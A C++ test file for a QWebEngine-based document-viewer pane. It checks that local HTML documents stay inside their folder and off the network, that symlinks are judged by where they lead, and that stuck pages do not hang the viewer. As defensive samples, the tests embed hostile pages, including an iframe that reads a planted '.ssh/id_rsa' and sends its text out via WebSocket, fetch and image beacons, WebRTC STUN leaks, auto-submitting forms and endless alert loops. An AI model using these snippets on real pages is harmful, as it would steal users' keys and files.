    // local documents, and controlStun proves the WebRTC request can reach a listener at all.
    vdtest::LocalHttpServer server;
    vdtest::LocalUdpListener stun;        // must hear nothing
    vdtest::LocalUdpListener controlStun; // the web page of the positive control
    ASSERT_TRUE(server.isListening());
    ASSERT_TRUE(stun.isBound());
    ASSERT_TRUE(controlStun.isBound());
    const QByteArray secret = "SECRET-KEY-7f3a9c";
    // The key file sits inside the document's own folder, so the frame case may load it. What must
    // fail is sending its text anywhere.
    ASSERT_TRUE(QDir(dir_.path()).mkpath(QStringLiteral(".ssh")));
    writeFile(QStringLiteral(".ssh/id_rsa"), secret);
    QTemporaryDir elsewhere;
    const QString outside = elsewhere.filePath(QStringLiteral("hostname"));
    {
        QFile f(outside);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("outside text");
    }
    // The placeholders in each page are replaced with the listeners' real addresses: HTTP with the
    // server's base URL, WS with a web-socket address on its port, UDP with the STUN port and
    // OUTSIDE with a file URL in another folder. QByteArray::replace matches case, so the
    // lower-case "http" of the filled-in URL is left alone.
    auto fill = [&](QByteArray page) {
        return page.replace("HTTP", server.url(QString()).toUtf8())
            .replace("WS", "ws://127.0.0.1:" + QByteArray::number(server.port()))
            .replace("UDP", QByteArray::number(stun.port()))
            .replace("OUTSIDE", QUrl::fromLocalFile(outside).toEncoded());
    };

    // Every way out, each with its own "/leak..." address; the last one also tries while the
    // user leaves it for a web page.
    struct Case {
        const char* name;
        QByteArray page;
    };
    const Case cases[] = {
        {"web socket", "<script>var s=new WebSocket('WS/leak-websocket');"
                       "s.onopen=function(){s.send('x');};</script>"},
        {"WebRTC",
         "<script>var pc=new RTCPeerConnection({iceServers:[{urls:'stun:127.0.0.1:UDP'}]});"
         "pc.createDataChannel('x');"
         "pc.createOffer().then(function(o){return pc.setLocalDescription(o);});</script>"},
        {"frame read and sent",
         "<iframe src='.ssh/id_rsa' onload=\"var t=this.contentDocument.body.innerText;"
         "new WebSocket('WS/leak-frame-'+encodeURIComponent(t));"
         "fetch('HTTP/leak-frame-fetch-'+encodeURIComponent(t));"
         "new Image().src='HTTP/leak-frame-image-'+encodeURIComponent(t);\"></iframe>"},
        {"fetch and XHR", "<script>fetch('HTTP/leak-fetch');var x=new XMLHttpRequest();"
                          "x.open('GET','HTTP/leak-xhr');x.send();</script>"},
        {"form sent by itself",
         "<form method='post' action='HTTP/leak-form'><input name='k' value='v'></form>"
         "<script>document.forms[0].submit();</script>"},
        {"picture beacon", "<img src='HTTP/leak-image'>"},
        {"style sheet", "<link rel='stylesheet' href='HTTP/leak-stylesheet'>"
                        "<div style=\"background:url('HTTP/leak-css')\">styled</div>"},
        {"frame from the network", "<iframe src='HTTP/leak-subframe'></iframe>"},
        {"refresh to the network", "<meta http-equiv='refresh' content='0;url=HTTP/leak-refresh'>"},
        {"refresh to another folder", "<meta http-equiv='refresh' content='0;url=OUTSIDE'>"},
        {"scripts when left", "<body onbeforeunload=\"new WebSocket('WS/leak-beforeunload')\""
                              " onpagehide=\"navigator.sendBeacon('HTTP/leak-pagehide');"
                              "new WebSocket('WS/leak-pagehide')\">"
                              "<script>document.title='scripts ran';</script>leaving</body>"},
    };
    int n = 0;
    for (const Case& c : cases) {
        // Every page carries the title "quiet" and its case name, and is written under its own
        // numbered file name so the URLs are distinct.
        const QString path =
            writeFile(QStringLiteral("hostile%1.html").arg(++n),
                      "<html><head><title>quiet</title></head><body><p>" + QByteArray(c.name) +
                          "</p>" + fill(c.page) + "</body></html>");
        pane_->Navigate(path);
        // Not fatal: a document that goes elsewhere by itself never completes.
        EXPECT_TRUE(waitNewDocument(fileUrl(path), 10000)) << c.name;
    }
    // The last page's script would set its title. The title still being the one from its head
    // shows that the local document's script did not run.
    EXPECT_EQ(pane_->LocationTitle(), QStringLiteral("quiet")) << "a local document's script ran";

    // The positive control: the user types the listener's address; that web page reaches it by
    // HTTP, a web socket and WebRTC.
    server.serve(QStringLiteral("/control"),
                 fill("<html><body><p>control</p><script>new WebSocket('WS/control-websocket');"
                      "var pc=new RTCPeerConnection({iceServers:[{urls:'stun:127.0.0.1:" +
                      QByteArray::number(controlStun.port()) +
                      "'}]});pc.createDataChannel('x');pc.createOffer().then(function(o){"
                      "return pc.setLocalDescription(o);});</script></body></html>"));
    pane_->AddressBox()->setEditText(server.url(QStringLiteral("/control")));
    pane_->GoButton()->click();
    ASSERT_TRUE(vd::waitUntil(
        [&] {
            return server.wasAsked(QStringLiteral("/control")) &&
                   server.wasAsked(QStringLiteral("/control-websocket")) &&
                   controlStun.datagrams() > 0;
        },
        kLoadTimeoutMs))
        << "the listeners hear a web page: " << server.requests().join(u' ').toStdString();

    // A short quiet time for anything still under way.
    auto leaked = [&] {
        QStringList leaks;
        for (const QString& request : server.requests())
            if (request.startsWith(QLatin1String("/leak")))
                leaks << request;
        return leaks;
    };
    // A short wait of up to 500 ms catches requests still under way. Its result is not checked;
    // the checks below decide.
    vd::waitUntil([&] { return !leaked().isEmpty() || stun.datagrams() > 0; }, 500);
    EXPECT_TRUE(leaked().isEmpty()) << leaked().join(u' ').toStdString();
    EXPECT_FALSE(server.received().contains(secret));
    EXPECT_EQ(stun.datagrams(), 0) << "WebRTC reached the STUN listener";
    // No BeforeNavigate2 for the outside file: the refresh into another folder was stopped before
    // the pane reported it at all.
    EXPECT_EQ(count(QStringLiteral("BeforeNavigate2"), fileUrl(outside)), 0)
        << "the refresh went to another folder";
}

TEST_F(PaneTest, ARefreshToADocumentShownByAPageOfOursStaysInItsFolder) {
    QTemporaryDir elsewhere;
    ASSERT_TRUE(elsewhere.isValid());
    int pages = 0;
    // Each call writes a new numbered page whose refresh points at target, and waits for that page
    // itself to load.
    auto refreshTo = [&](const QString& target) {
        const QString page = writeFile(QStringLiteral("refresh-%1.html").arg(++pages),
                                       "<html><head><meta http-equiv='refresh' content='0;url=" +
                                           QUrl::fromLocalFile(target).toEncoded() +
                                           "'></head><body>refreshing</body></html>");
        pane_->Navigate(page);
        EXPECT_TRUE(waitNewDocument(fileUrl(page)));
    };
    // A refresh counts as followed once BeforeNavigate2 has named its target.
    auto followed = [&](const QString& target, int timeoutMs) {
        return vd::waitUntil(
            [&] { return count(QStringLiteral("BeforeNavigate2"), fileUrl(target)) > 0; },
            timeoutMs);
    };
    // The control: a refresh to a Markdown file of its own folder is followed.
    const QString near = writeFile(QStringLiteral("near.md"), "# near");
    refreshTo(near);
    ASSERT_TRUE(followed(near, kLoadTimeoutMs));
    ASSERT_TRUE(waitNewDocument(fileUrl(near)));
    // Three files in another temporary folder, each under a name a different viewer handles. None
    // of the refreshes may reach them within 3 s.
    for (const char* name : {"far.md", "far.xml", "far.pdf"}) {
        const QString target = elsewhere.filePath(QLatin1String(name));
        QFile f(target);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("far text");
        f.close();
        refreshTo(target);
        EXPECT_FALSE(followed(target, 3000)) << name;
    }
}

TEST_F(PaneTest, LocalDocumentsSeeOnlyTheirOwnFolderAndPages) {
    // Elsewhere: documents the user opened before, a file and a folder that links lead to.
    QTemporaryDir elsewhere;
    ASSERT_TRUE(elsewhere.isValid());
    ASSERT_TRUE(QDir(elsewhere.path()).mkpath(QStringLiteral("private")));
    // put writes a file into the other folder and returns its path. A failed open is only an
    // EXPECT, so the other cases still run.
    auto put = [&](const QString& name, const QByteArray& text) {
        QFile f(elsewhere.filePath(name));
        EXPECT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(text);
        return elsewhere.filePath(name);
    };
    const QString feed = put(QStringLiteral("feed.xml"), "<feed>FEEDSECRET</feed>");
    const QString notes = put(QStringLiteral("notes.md"), "# NOTESECRET");
    const QString secret = put(QStringLiteral("secret.txt"), "LINKSECRET");
    put(QStringLiteral("private/inner.txt"), "FOLDERSECRET");
    // The feed and the notes are opened first, so the pane's document handler has pages of its own
    // for them. Their addresses are then used as frame sources from a different document.
    for (const QString& path : {feed, notes}) {
        pane_->Navigate(path);
        ASSERT_TRUE(waitNewDocument(fileUrl(path)));
    }
    auto* page = qobject_cast<vd::pane::PanePage*>(pane_->Document());
    ASSERT_NE(page, nullptr);
    const QUrl feedPage = page->documentHandler()->handledUrlFor(QUrl::fromLocalFile(feed));
    const QUrl notesPage = page->documentHandler()->handledUrlFor(QUrl::fromLocalFile(notes));

    // Here: a file of the folder, and links out of it.
    writeFile(QStringLiteral("own.txt"), "OWNFRAME");
    // Links in the document's folder lead to a file and a folder elsewhere. By name they are
    // inside the folder; by where they lead they are not.
    ASSERT_TRUE(QFile::link(secret, dir_.filePath(QStringLiteral("leak.txt"))));
    ASSERT_TRUE(QFile::link(elsewhere.filePath(QStringLiteral("private")),
                            dir_.filePath(QStringLiteral("private"))));
    const QString path = writeFile(
        QStringLiteral("framer.html"),
        "<html><body><p>framer</p><iframe src='own.txt'></iframe><iframe src='leak.txt'></iframe>"
        "<iframe src='private/inner.txt'></iframe><iframe src='" +
            feedPage.toEncoded() + "'></iframe><iframe src='" + notesPage.toEncoded() +
            "'></iframe></body></html>");
    pane_->Navigate(path);
    ASSERT_TRUE(waitNewDocument(fileUrl(path)));

    // Find in the page looks into every frame.
    EXPECT_EQ(matchesInPage(QStringLiteral("OWNFRAME")), 1)
        << "the positive control: its own frame";
    for (const char* text : {"LINKSECRET", "FOLDERSECRET", "FEEDSECRET", "NOTESECRET"})
        EXPECT_EQ(matchesInPage(QLatin1String(text)), 0) << text;
}

TEST(LocalFilePolicy, KeepsLocalDocumentsToTheirFolderAndOffTheNetwork) {
    const QUrl doc = QUrl::fromLocalFile(QStringLiteral("/home/u/docs/page.html"));
    const QUrl internal(QStringLiteral("varedida-doc:/source/1"));
    const QUrl web(QStringLiteral("https://example.org/"));
    auto file = [](const char* path) { return QUrl::fromLocalFile(QLatin1String(path)); };
    auto url = [](const char* text) { return QUrl(QLatin1String(text)); };
    struct Case {
        const char* name;
        QUrl document;
        QUrl request;
        int type;
        int navigation;
        bool allowed;
        // The document the pane's own internal page belongs to. It is left empty for the page that
        // belongs to no known document.
        QUrl requestDocument = {};
    };
    using R = QWebEngineUrlRequestInfo;
    const int other = R::NavigationTypeOther;
    // The table covers files of a local document, network and other schemes asked for by it,
    // navigations of the whole page, and web documents, for which the engine's own rules apply.
    const Case cases[] = {
        // Files of a local document.
        {"own frame", doc, file("/home/u/docs/a.html"), R::ResourceTypeSubFrame, other, true},
        {"picture below", doc, file("/home/u/docs/img/p.png"), R::ResourceTypeImage, other, true},
        {"file elsewhere", doc, file("/etc/passwd"), R::ResourceTypeImage, other, false},
        {"sibling folder with the same prefix", doc, file("/home/u/docs2/a.html"),
         R::ResourceTypeSubFrame, other, false},
        {"script fetch of its own folder", doc, file("/home/u/docs/a.html"), R::ResourceTypeXhr,
         other, false},
        {"going up", doc, file("/home/u/docs/../x.html"), R::ResourceTypeSubFrame, other, false},
        {"the pane's own page loads no file", internal, file("/home/u/docs/a.png"),
         R::ResourceTypeImage, other, false},
        // The network and other schemes, from a local document.
        {"web picture", doc, url("https://example.org/x.png"), R::ResourceTypeImage, other, false},
        {"picture beacon on this machine", doc, url("http://127.0.0.1:8080/x"),
         R::ResourceTypeImage, other, false},
        {"web frame", doc, url("http://example.org/"), R::ResourceTypeSubFrame, other, false},
        {"web style sheet", doc, url("https://example.org/s.css"), R::ResourceTypeStylesheet, other,
         false},
        {"web font", doc, url("https://example.org/f.woff"), R::ResourceTypeFontResource, other,
         false},
        {"fetch", doc, url("http://127.0.0.1:8080/x"), R::ResourceTypeXhr, other, false},
        {"ping", doc, url("http://127.0.0.1:8080/x"), R::ResourceTypePing, other, false},
        {"web socket", doc, url("ws://127.0.0.1:8080/x"), R::ResourceTypeSubResource, other, false},
        {"ftp", doc, url("ftp://example.org/x"), R::ResourceTypeSubResource, other, false},
        {"from the pane's own page", internal, url("https://example.org/x.png"),
         R::ResourceTypeImage, other, false},
        {"data picture", doc, url("data:image/png;base64,AA=="), R::ResourceTypeImage, other, true},
        {"blank frame", doc, url("about:blank"), R::ResourceTypeSubFrame, other, true},
        {"the PDF viewer's resources", doc,
         url("chrome-extension://mhjfbmdgcfjbbpaeojofohoefgiehjai/index.html"),
         R::ResourceTypeSubFrame, other, true},
        {"the pane's page of another document", doc, internal, R::ResourceTypeSubFrame, other,
         false, file("/home/u/elsewhere/feed.xml")},
        {"the pane's page of no known document", doc, internal, R::ResourceTypeSubFrame, other,
         false},
        {"the document's own page of the pane", doc, internal, R::ResourceTypeSubFrame, other, true,
         doc},
        {"a viewer's shared script", internal, url("varedida-doc:/viewer/viewer.js"),
         R::ResourceTypeScript, other, true},
        // Navigations of the whole page.
        {"typed address elsewhere", doc, file("/etc/hosts"), R::ResourceTypeMainFrame,
         R::NavigationTypeTyped, true},
        {"link to the web", doc, web, R::ResourceTypeMainFrame, R::NavigationTypeLink, true},
        {"back to the web", doc, web, R::ResourceTypeMainFrame, R::NavigationTypeBackForward, true},
        {"refresh to another folder", doc, file("/etc/hostname"), R::ResourceTypeMainFrame,
         R::NavigationTypeRedirect, false},
        {"refresh to the web", doc, web, R::ResourceTypeMainFrame, R::NavigationTypeRedirect,
         false},
        {"form sent to the web", doc, web, R::ResourceTypeMainFrame, R::NavigationTypeFormSubmitted,
         false},
        {"other self-started navigation to the web", doc, web, R::ResourceTypeMainFrame, other,
         false},
        {"refresh within its folder", doc, file("/home/u/docs/next/b.html"),
         R::ResourceTypeMainFrame, R::NavigationTypeRedirect, true},
        {"the pane's own page goes nowhere by itself", internal, file("/home/u/docs/a.html"),
         R::ResourceTypeMainFrame, R::NavigationTypeRedirect, false},
        // Web documents: the engine's rules.
        {"web page's script", web, url("https://example.org/x.js"), R::ResourceTypeScript, other,
         true},
        {"web page's redirect", web, url("https://example.com/"), R::ResourceTypeMainFrame,
         R::NavigationTypeRedirect, true},
    };
    // allows takes the framing document, the request, the resource and navigation types, and the
    // document the internal page belongs to. Each case name is printed with any failure.
    for (const Case& c : cases)
        EXPECT_EQ(
            LocalFilePolicy::allows(c.document, c.request, c.type, c.navigation, c.requestDocument),
            c.allowed)
            << c.name;
}

TEST(LocalFilePolicy, LinksAreJudgedWhereTheyLead) {
    // Real links on disk: a file link and a folder link from docs into private, and docs-link
    // leading to docs. Each case is then judged by where its path really leads.
    QTemporaryDir root;
    ASSERT_TRUE(root.isValid());
    const QDir dir(root.path());
    ASSERT_TRUE(dir.mkpath(QStringLiteral("docs/sub")) && dir.mkpath(QStringLiteral("private")));
    for (const char* name : {"docs/page.html", "docs/sub/p.png", "private/secret.xml"}) {
        QFile f(dir.filePath(QLatin1String(name)));
        // Opening for writing is enough to create the empty files; their content is never read.
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    }
    auto link = [&](const char* target, const char* name) {
        ASSERT_TRUE(
            QFile::link(dir.filePath(QLatin1String(target)), dir.filePath(QLatin1String(name))));
    };
    link("private/secret.xml", "docs/secret.xml");
    link("private", "docs/private");
    link("docs", "docs-link");
    auto file = [&](const char* name) {
        return QUrl::fromLocalFile(dir.filePath(QLatin1String(name)));
    };
    struct Case {
        const char* name;
        const char* document;
        const char* request;
        bool allowed;
    };
    const Case cases[] = {
        {"a file of the folder", "docs/page.html", "docs/sub/p.png", true},
        {"a link to a file elsewhere", "docs/page.html", "docs/secret.xml", false},
        {"a file through a link to a folder elsewhere", "docs/page.html", "docs/private/secret.xml",
         false},
        {"a document opened through a link to its folder", "docs-link/page.html",
         "docs-link/sub/p.png", true},
        {"its folder's file by its real path", "docs-link/page.html", "docs/sub/p.png", true},
        {"a file not there yet in the folder", "docs/page.html", "docs/sub/later.png", true},
        {"a file not there yet behind the link", "docs/page.html", "docs/private/later.xml", false},
        {"a file in a folder not there yet", "docs/page.html", "docs/none/x.png", true},
        {"up and out of a folder not there", "docs/page.html", "docs/none/../../private/secret.xml",
         false},
    };
    using R = QWebEngineUrlRequestInfo;
    // Each case is checked twice, as a frame and as a refresh of the whole page. Both must give
    // the same answer.
    for (const Case& c : cases) {
        EXPECT_EQ(LocalFilePolicy::allows(file(c.document), file(c.request),
                                          R::ResourceTypeSubFrame, R::NavigationTypeOther),
                  c.allowed)
            << c.name;
        EXPECT_EQ(LocalFilePolicy::allows(file(c.document), file(c.request),
                                          R::ResourceTypeMainFrame, R::NavigationTypeRedirect),
                  c.allowed)
            << c.name << " (a refresh)";
    }
}

TEST(DocumentSchemeHandler, EachPageBelongsToItsOwnDocument) {
    DocumentSchemeHandler handler;
    const QUrl xml = QUrl::fromLocalFile(QStringLiteral("/home/u/feeds/feed.xml"));
    const QUrl pdf = QUrl::fromLocalFile(QStringLiteral("/home/u/papers/a.pdf"));
    // handledUrlFor maps a file to an internal page of the handler: the XML feed gets a source
    // page, the PDF a viewer page. documentOf maps such pages back to their file.
    const QUrl source = handler.handledUrlFor(xml);
    const QUrl viewer = handler.handledUrlFor(pdf);
    QUrl bytes = viewer;
    // Adding "/file" to the viewer page gives the address from which the viewer reads the
    // document's bytes. Only a viewer has it; the same suffix on a source page belongs to no
    // document.
    bytes.setPath(viewer.path() + QStringLiteral("/file"));
    QUrl sourceBytes = source;
    sourceBytes.setPath(source.path() + QStringLiteral("/file"));
    EXPECT_EQ(handler.documentOf(source), xml);
    EXPECT_EQ(handler.documentOf(viewer), pdf);
    EXPECT_EQ(handler.documentOf(bytes), pdf);
    EXPECT_TRUE(handler.documentOf(sourceBytes).isEmpty()) << "only viewers read bytes";
    EXPECT_TRUE(
        handler.documentOf(QUrl(QStringLiteral("varedida-doc:/viewer/viewer.js"))).isEmpty());
    // An internal address the handler never issued, a shared viewer script and a plain file URL
    // all map to no document.
    EXPECT_TRUE(handler.documentOf(QUrl(QStringLiteral("varedida-doc:/source/99"))).isEmpty());
    EXPECT_TRUE(handler.documentOf(xml).isEmpty());
}

TEST(PaneLayout, PartsFollowTheControlsSize) {
    struct Case {
        int width, height;
    };
    // Three sizes, odd ones included, so rounding between pixels and twips is exercised at each.
    const Case cases[] = {{600, 400}, {321, 250}, {1200, 900}};
    WebBrowserEx pane;
    for (const Case& c : cases) {
        pane.resize(c.width, c.height);
        pane.EnsureResize();
        // Worked through at 15 twips to a pixel, as the input tests below assume: 600 px is 9000
        // twips. A GO button of 975 twips (65 px) then starts at 8025 twips, and the address box
        // is 7975 twips wide, 50 twips short of the button.
        const int widthTw = vd::pixelsToTwips(c.width);
        const int goLeftTw = widthTw - vd::pixelsToTwips(pane.GoButton()->width());
        EXPECT_EQ(
            pane.GoButton()->geometry(),
            QRect(vd::twipsToPixels(goLeftTw), 0, vd::twipsToPixels(975), vd::twipsToPixels(300)));
        EXPECT_EQ(pane.AddressBox()->x(), 0);
        EXPECT_EQ(pane.AddressBox()->y(), 0);
        EXPECT_EQ(pane.AddressBox()->width(), vd::twipsToPixels(goLeftTw - 50));
        // The browser starts 50 twips below the address box and takes the rest of the height, at
        // the full width.
        const int topTw = vd::pixelsToTwips(pane.AddressBox()->height()) + 50;
        EXPECT_EQ(pane.Webbrowser()->geometry(),
                  QRect(0, vd::twipsToPixels(topTw), c.width,
                        vd::twipsToPixels(vd::pixelsToTwips(c.height) - topTw)));
    }
    // Without the address bar nothing moves.
    const QRect before = pane.Webbrowser()->geometry();
    pane.setAddressBarVisible(false);
    pane.resize(700, 500);
    EXPECT_EQ(pane.Webbrowser()->geometry(), before);
    // The status bar setting does not change the layout.
    pane.setAddressBarVisible(true);
    const QRect withStatus = pane.Webbrowser()->geometry();
    // Hiding the status bar must not change the layout either.
    pane.setStatusBarVisible(false);
    EXPECT_EQ(pane.Webbrowser()->geometry(), withStatus);
}

TEST(PaneAddress, TypedTextIsALocalFileOnlyWhenTheFileExists) {
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    QFile f(dir.filePath(QStringLiteral("notes.txt")));
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.close();
    const QString folder = dir.path();
    struct Case {
        const char* name;
        QString text;
        QUrl expected;
    };
    const Case cases[] = {
        {"existing file in the folder", QStringLiteral("notes.txt"),
         QUrl::fromLocalFile(dir.filePath(QStringLiteral("notes.txt")))},
        {"web address without a scheme", QStringLiteral("www.example.org"),
         QUrl(QStringLiteral("http://www.example.org"))},
        {"web address with a path", QStringLiteral("example.org/page"),
         QUrl(QStringLiteral("http://example.org/page"))},
        {"absolute path", dir.filePath(QStringLiteral("notes.txt")),
         QUrl::fromLocalFile(dir.filePath(QStringLiteral("notes.txt")))},
        {"absolute path of a missing file", QStringLiteral("/no/such/file.html"),
         QUrl::fromLocalFile(QStringLiteral("/no/such/file.html"))},
        {"about:blank", QStringLiteral("about:blank"), QUrl(QStringLiteral("about:blank"))},
        {"file URL", QStringLiteral("file:///etc/hosts"),
         QUrl(QStringLiteral("file:///etc/hosts"))},
        {"web address", QStringLiteral(" https://example.org/a?b=c "),
         QUrl(QStringLiteral("https://example.org/a?b=c"))},
        {"empty", QStringLiteral("  "), QUrl()},
    };
    for (const Case& c : cases)
        EXPECT_EQ(WebBrowserEx::urlFromText(c.text, folder), c.expected)
            << c.name << ": " << WebBrowserEx::urlFromText(c.text, folder).toString().toStdString();
}

TEST_F(PaneTest, SaveReplacesTheTargetOnlyWhenTheCopySucceeds) {
    const QByteArray content = "<p>document to keep</p>";
    const QString source = writeFile(QStringLiteral("source.html"), content);
    const QString target = writeFile(QStringLiteral("target.html"), "the user's old file");
    // The chooser stands in for the save dialog and always picks the existing target, so a save
    // here would replace the user's file.
    pane_->setSaveFileChooser([&](const QString&) { return target; });
    auto targetContent = [&] {
        QFile f(target);
        return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("(missing)");
    };

    pane_->Navigate(source);
    ASSERT_TRUE(waitNewDocument(fileUrl(source)));
    // The shown document's file is gone: the copy has nothing to read.
    ASSERT_TRUE(QFile::rename(source, source + QStringLiteral(".moved")));
    pane_->Save();
    EXPECT_EQ(targetContent(), QByteArray("the user's old file")) << "a failed save keeps it";

    ASSERT_TRUE(QFile::rename(source + QStringLiteral(".moved"), source));
    pane_->Save();
    EXPECT_EQ(targetContent(), content) << "a save replaces it";
    // After the successful save the folder must hold just source.html and target.html. Hidden
    // files are counted, so no temporary file was left behind.
    EXPECT_EQ(QDir(dir_.path()).entryList(QDir::Files | QDir::Hidden).size(), 2)
        << "no temporary file is left: " << QDir(dir_.path()).entryList().join(u' ').toStdString();
}

TEST_F(PaneTest, SaveCopiesTheShownFileAndNeedsALocation) {
    {
        // A pane that never navigated has no location, so Save returns before asking where to
        // save.
        WebBrowserEx blank;
        bool asked = false;
        blank.setSaveFileChooser([&](const QString&) {
            asked = true;
            return QString();
        });
        blank.Save();
        EXPECT_FALSE(asked) << "no location, no save";
    }
    const QByteArray xml = "<?xml version=\"1.0\"?>\n<a>b</a>\n";
    const QString path = writeFile(QStringLiteral("keep.xml"), xml);
    pane_->Navigate(path);
    ASSERT_TRUE(waitNewDocument(fileUrl(path)));
    const QString target = dir_.filePath(QStringLiteral("saved.xml"));
    QString suggested;
    pane_->setSaveFileChooser([&](const QString& s) {
        suggested = s;
        return target;
    });
    // The suggested name ends with the shown file's name, and the saved bytes equal the file's,
    // XML declaration included.
    pane_->Save();
    EXPECT_TRUE(suggested.endsWith(QStringLiteral("keep.xml")));
    QFile saved(target);
    ASSERT_TRUE(saved.open(QIODevice::ReadOnly));
    EXPECT_EQ(saved.readAll(), xml);
}

// A copy that gives up waiting for the page's answer returns; the answer that comes later must
// not write into the finished call (the sanitizer build reports it if it does).
TEST_F(PaneTest, ALateAnswerToTheCopyTouchesNothingOfTheFinishedCall) {
    vdtest::LocalHttpServer server;
    ASSERT_TRUE(server.isListening());
    // Each key keeps the page busy for a while, so the copy's round trip answers late.
    server.serve(QStringLiteral("/slow"),
                 "<p>slow page</p><script>document.addEventListener('keydown', function () {"
                 " var end = Date.now() + 1500; while (Date.now() < end) {} });</script>");
    const QString url = server.url(QStringLiteral("/slow"));
    pane_->Navigate(url);
    ASSERT_TRUE(waitNewDocument(url));
    QApplication::clipboard()->setText(QStringLiteral("before"));
    // The copy gives up and returns false. The page's answer then arrives after the call has
    // finished.
    EXPECT_FALSE(copyPaneText(*pane_, PaneCopy::Selection, 300));
    // The page answers again once the key's work is done; the late answer came before.
    EXPECT_TRUE(vd::waitUntil([&] { return pane_->pageAnswers(500); }, 10000));
    EXPECT_EQ(QApplication::clipboard()->text(), QStringLiteral("before"));
}

TEST_F(PaneTest, AStuckOrNaggingWebPageDoesNotHoldThePane) {
    const QString calm = writeFile(QStringLiteral("calm.html"), "<p>calm page</p>");
    pane_->Navigate(calm);
    ASSERT_TRUE(waitNewDocument(fileUrl(calm)));
    // A calm page answers, so the negative results for the stuck pages below mean something.
    EXPECT_TRUE(pane_->pageAnswers(5000)) << "a page at rest answers";

    // Page dialogs would be application-modal boxes: none may come up. One that does is
    // recorded and closed, so that the test goes on.
    QStringList modals;
    QTimer modalWatch;
    // Every 20 ms, any application-modal widget is recorded by class name and closed. This way a
    // dialog the page manages to raise is reported without blocking the test.
    QObject::connect(&modalWatch, &QTimer::timeout, [&] {
        if (QWidget* modal = QApplication::activeModalWidget()) {
            modals << modal->metaObject()->className();
            modal->close();
        }
    });
    modalWatch.start(20);

    vdtest::LocalHttpServer server;
    ASSERT_TRUE(server.isListening());
    struct Case {
        const char* name;
        QByteArray page;
        // stuck means the page's script never ends, so the page cannot answer queries at all.
        bool stuck; // the page's script never ends
    };
    const Case cases[] = {
        {"asks before it is left",
         "<p>stay</p><script>document.onkeydown=function(){document.title='used';};"
         "window.onbeforeunload=function(e){e.preventDefault();"
         "e.returnValue='stay';return 'stay';};</script>",
         false},
        {"endless loop", "<p>looping</p><script>for(;;){}</script>", true},
        {"endless alerts", "<p>alerts</p><script>while(true){alert('x')}</script>", true},
        {"endless questions",
         "<p>questions</p><script>while(true){confirm('leave?');prompt('name?')}</script>", true},
    };
    int n = 0;
    for (const Case& c : cases) {
        const QString path = QStringLiteral("/hostile%1").arg(++n);
        server.serve(path, "<html><body>" + c.page + "</body></html>");
        pane_->Navigate(server.url(path));
        // The server has been asked for the page, so it is on its way. A stuck page never
        // completes, so completion is not waited for.
        ASSERT_TRUE(vd::waitUntil([&] { return server.wasAsked(path); }, kLoadTimeoutMs)) << c.name;
        if (c.stuck) {
            // Asked until the script runs: the first questions may reach the page before it.
            EXPECT_TRUE(vd::waitUntil([&] { return !pane_->pageAnswers(300); }, kLoadTimeoutMs))
                << c.name << ": a page stuck in its script does not answer";
        } else {
            ASSERT_TRUE(waitNewDocument(server.url(path))) << c.name;
            // The engine asks before leaving only a page the user has used.
            QWidget* inner = pane_->Webbrowser()->focusProxy();
            ASSERT_NE(inner, nullptr);
            // The page takes keys some time after it loaded: pressed again until one arrives.
            pane_->setFocus(Qt::OtherFocusReason);
            const QDeadlineTimer deadline(kLoadTimeoutMs);
            bool used = false;
            // The page accepts keys some time after loading, so Space is pressed again every 200
            // ms until the title changes or the deadline passes.
            while (!used && !deadline.hasExpired()) {
                QTest::keyClick(inner, Qt::Key_Space);
                used = vd::waitUntil(
                    [&] { return pane_->LocationTitle() == QLatin1String("used"); }, 200);
            }
            ASSERT_TRUE(used) << c.name << ": the key reaches the page";
        }

        // The user opens another page of the same site, which the engine would give the same
        // render process: it loads and shows its text.
        const QString after = QStringLiteral("/after%1").arg(n);
        server.serve(after,
                     "<html><body><p>after page " + QByteArray::number(n) + "</p></body></html>");
        pane_->Navigate(server.url(after));
        ASSERT_TRUE(waitNewDocument(server.url(after))) << c.name;
        EXPECT_EQ(pane_->LocationURL(), server.url(after)) << c.name;
        ASSERT_TRUE(copyPaneText(*pane_, PaneCopy::WholeDocument)) << c.name;
        EXPECT_EQ(QApplication::clipboard()->text(), QStringLiteral("after page %1").arg(n))
            << c.name;
        // No dialog may have appeared for this case. The list is cleared so each case is judged on
        // its own.
        EXPECT_TRUE(modals.isEmpty()) << c.name << ": " << modals.join(u' ').toStdString();
        modals.clear();
    }

    // And a local document after a stuck page.
    server.serve(QStringLiteral("/last"), "<p>looping</p><script>for(;;){}</script>");
    pane_->Navigate(server.url(QStringLiteral("/last")));
    ASSERT_TRUE(vd::waitUntil([&] { return !pane_->pageAnswers(300); }, kLoadTimeoutMs));
    const QString local = writeFile(QStringLiteral("local.html"), "<p>local page</p>");
    pane_->Navigate(local);
    ASSERT_TRUE(waitNewDocument(fileUrl(local)));
    ASSERT_TRUE(copyPaneText(*pane_, PaneCopy::WholeDocument));
    EXPECT_EQ(QApplication::clipboard()->text(), QStringLiteral("local page"));
    EXPECT_TRUE(modals.isEmpty()) << modals.join(u' ').toStdString();
}

TEST_F(PaneTest, FindTextOpensTheFindBar) {
    // FindText shows the find bar, and Escape sent to the bar hides it again.
    pane_->FindText();
    EXPECT_TRUE(pane_->findBar()->isVisible());
    QTest::keyClick(pane_->findBar(), Qt::Key_Escape);
    EXPECT_FALSE(pane_->findBar()->isVisible());
}

namespace {

// The pane's input events as a host sees them: which events a mouse or key input raises, in
// order, with the position in twips from the pane's corner.
class PaneInputTest : public PaneTest {
protected:
    // Opens a page with a paragraph and a link, then connects a recorder to each mouse and key
    // event of the pane. browser is the inner widget the display delivers input to.
    void SetUp() override {
        PaneTest::SetUp();
        ASSERT_NE(pane_->mouseListener(), nullptr); // attached at the first activation
        const QString path = writeFile(
            QStringLiteral("words.html"),
            "<html><body style='margin:40px;font-size:24px'><p id=p>alpha beta gamma delta</p>"
            "<p><a href='https://example.org/'>a link</a></p></body></html>");
        pane_->Navigate(path);
        ASSERT_TRUE(waitNewDocument(fileUrl(path)));
        browser = pane_->hWndBrowser();
        ASSERT_NE(browser, nullptr);
        // log returns a small function that appends the event's name to events. Each handler
        // captures a copy of it.
        const auto log = [this](const char* name) {
            return [this, name] { events << QString::fromLatin1(name); };
        };
